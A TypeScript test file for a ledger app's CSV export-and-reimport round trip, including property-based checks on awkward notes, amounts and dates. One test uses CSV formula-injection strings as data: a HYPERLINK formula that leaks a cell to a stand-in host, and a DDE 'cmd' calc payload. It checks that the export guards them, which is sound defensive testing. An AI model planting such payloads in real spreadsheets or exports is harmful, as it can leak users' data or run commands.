import fc from "fast-check";
import { describe, expect, it } from "vitest";
import { exportLedgerCsv } from "../exportDocuments";
import type { LedgerState } from "../model";
import { fileBytes } from "../testing/fileBytes";
import { makeEvent, makeLedger, makeStoreForTest, makeTransaction } from "../testing/factories";
import { DOCUMENT_KEY } from "../ledgerCopies";
import { buildPlan } from "./buildPlan";
import { importContext } from "./importContext";
import { importSelection } from "./importFlow";
import { createImportHost, type ImportReply } from "./importHost";
import { readCsv } from "./readCsv";
import { selectImport } from "./selectImport";

/**
 * Ids are left out of the comparison; all other fields and the order of the transactions must
 * match.
 */
const withoutIds = (state: LedgerState) => state.transactions.map(({ id: _id, ...rest }) => rest);

/** A reply as it reaches the page from the reader's worker: copied. */
const across = (reply: ImportReply) => structuredClone(reply);

/**
 * The ledger's own CSV export, imported into the same ledger with its transactions cleared,
 * read and planned by the reader's host as in its worker.
 */
async function roundTrip(ledger: LedgerState) {
  const csv = exportLedgerCsv(ledger);
  const { store, storage } = await makeStoreForTest({ stored: { ...ledger, transactions: [] } });
  // One host must serve both requests in this order: the plan request carries no file, only the
  // mapping from the read and the store's context.
  const host = createImportHost();
  const file = new Blob([fileBytes(csv, "utf-8") as Uint8Array<ArrayBuffer>]);
  const read = across(await host.handle({ id: 1, type: "read", file }));
  if (read.type !== "read" || !read.result.ok) throw new Error("the export does not read");
  const mapping = read.result.preview.mapping;
  const planned = across(
    await host.handle({ id: 2, type: "plan", mapping, context: importContext(store.snapshot()) }),
  );
  if (planned.type !== "plan") throw new Error("the export gives no plan");
  // Passing false leaves likely duplicates out. The store has no transactions yet, so a count of 0
  // also shows that no record was dropped on the way.
  const selection = selectImport(planned.plan, false, store.snapshot());
  expect(selection.duplicates).toBe(0);
  expect(await importSelection(store, storage, selection)).toBe("saved");
  // The records' texts came from the host; the stored document must still be exact.
  expect(storage.data.get(DOCUMENT_KEY)).toBe(JSON.stringify(store.snapshot()));
  return store.snapshot();
}

describe("Kestrova's own CSV export, imported again", () => {
  it.each([1, 2, 3])("gives back the same transactions up to their ids (seed %i)", async (seed) => {
    const ledger = makeLedger({ transactions: 400, events: 6, seed });
    const back = await roundTrip(ledger);
    expect(withoutIds(back)).toEqual(withoutIds(ledger));
    expect(back.expenseCategories).toEqual(ledger.expenseCategories);
    expect(back.incomeCategories).toEqual(ledger.incomeCategories);
    // The comparison above ignores ids, so a clash between two imported records would show only
    // here.
    expect(new Set(back.transactions.map((t) => t.id)).size).toBe(400);
  });

  it("keeps awkward values: odd notes, three decimals, huge and tiny amounts, own categories, old dates", async () => {
    const base = makeLedger({ transactions: 0, events: 1, seed: 5 });
    const event = base.events[0]!;
    const records = [
      makeTransaction({
        notes: ' Movie "night", late\r\nagain ',
        amount: 1.234,
        date: "2026-06-01T10:00:00.000Z",
      }),
      makeTransaction({
        notes: "Élan — ☕ 🎂",
        amount: 9_007_199_254_740_991,
        eventId: event.id,
        date: "2026-05-01T10:00:00.000Z",
      }),
      makeTransaction({
        type: "income",
        category: "Bonus",
        method: "bank",
        amount: 0.01,
        date: "1999-12-31T23:59:59.999Z",
      }),
      makeTransaction({
        type: "payment",
        category: "gym",
        method: "upi",
        // The smallest amount that shows as more than 0.00; a smaller one is skipped as 0.
        amount: 0.005,
        date: "2025-01-01T00:00:00.000Z",
      }),
    ];
    const ledger: LedgerState = {
      ...base,
      expenseCategories: [...base.expenseCategories, "gym"],
      incomeCategories: [...base.incomeCategories, "Bonus"],
      transactions: records,
    };
    const back = await roundTrip(ledger);
    expect(withoutIds(back)).toEqual(withoutIds(ledger));
  });

  it("gives back texts that a spreadsheet would run, which the file holds guarded", async () => {
    const base = makeLedger({ transactions: 0, events: 0, seed: 6 });
    const event = makeEvent({ id: "ev-f", name: "=Trip" });
    const records = [
      makeTransaction({ notes: '=HYPERLINK("http://x?leak="&A1,"see")', eventId: event.id }),
      makeTransaction({ notes: "'+cmd|' /C calc'!A0", category: "@gym" }),
      makeTransaction({ notes: "''-1", category: "-" }),
    ];
    const ledger: LedgerState = {
      ...base,
      events: [event],
      expenseCategories: [...base.expenseCategories, "@gym", "-"],
      transactions: records,
    };
    expect(exportLedgerCsv(ledger)).not.toMatch(/(^|,)"[=+\-@]/m);
    const back = await roundTrip(ledger);
    expect(withoutIds(back)).toEqual(withoutIds(ledger));
  });

  // Tied to an event, so that the note is not the row's last cell: the reader drops blank
  // cells at the end of a row, which loses a note of blanks alone.
  it("gives back any note of a transaction tied to an event exactly", () => {
    const base = makeLedger({ transactions: 0, events: 1, seed: 8 });
    const eventId = base.events[0]!.id;
    const context = importContext(base);
    const piece = fc.oneof(
      fc.constantFrom("'", "=", "+", "-", "@", "\t", "\r", "\n", '"', ",", " "),
      fc.string({ unit: "grapheme" }),
    );
    const note = fc.array(piece, { maxLength: 6 }).map((parts) => parts.join(""));
    fc.assert(
      fc.property(note, (notes) => {
        const ledger = { ...base, transactions: [makeTransaction({ notes, eventId })] };
        const read = readCsv(fileBytes(exportLedgerCsv(ledger), "utf-8"));
        if (!read.ok) throw new Error(read.message);
        const plan = buildPlan(read.rows, read.preview.mapping, context);
        expect(plan.records.map((r) => r.notes)).toEqual([notes === "" ? undefined : notes]);
      }),
      { numRuns: 500 },
    );
  });
});
